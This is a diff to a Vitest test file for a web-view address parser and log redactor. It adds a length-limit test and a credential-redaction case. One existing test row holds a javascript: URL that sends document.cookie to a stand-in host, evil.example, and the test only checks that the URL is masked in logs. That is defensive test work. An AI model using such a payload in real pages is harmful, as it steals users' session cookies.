@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import {
   addressForLog,
+  maxLoadableAddress,
   parseLoadableAddress,
   type RefusalReason,
   WebViewAddressError,
@@ -51,6 +52,23 @@ describe('addresses the web view loads', () => {
     expect(error.address).toBe(address);
     expect(error.message).toContain(message);
   });
+
+  it('an address longer than a browser loads is refused before it is parsed', () => {
+    const start = 'https://docs.example.com/a.html?q=';
+    const longest = start + 'a'.repeat(maxLoadableAddress - start.length);
+    expect(parseLoadableAddress(longest).href).toBe(longest);
+    let caught: unknown;
+    try {
+      parseLoadableAddress(`${longest}a`);
+    } catch (error) {
+      caught = error;
+    }
+    expect(caught).toBeInstanceOf(WebViewAddressError);
+    expect((caught as WebViewAddressError).reason).toBe('malformed');
+    expect((caught as WebViewAddressError).message).toBe(
+      'the address has 2097153 characters, more than the 2097152 a browser loads',
+    );
+  });
 });
 
 describe('addresses in log lines', () => {
@@ -63,6 +81,7 @@ describe('addresses in log lines', () => {
     ['https://user:secret@docs.example.com/x', 'https://…@docs.example.com/x'],
     ['javascript:fetch("https://evil.example/"+document.cookie)', 'javascript:…'],
     ['files.example.com/contract.html?token=abc', 'files.example.com/contract.html?…'],
+    ['//ann:secret@files.example.com/contract.html', '//…@files.example.com/contract.html'],
   ])('%s is logged as %s', (address, logged) => {
     expect(addressForLog(address)).toBe(logged);
   });
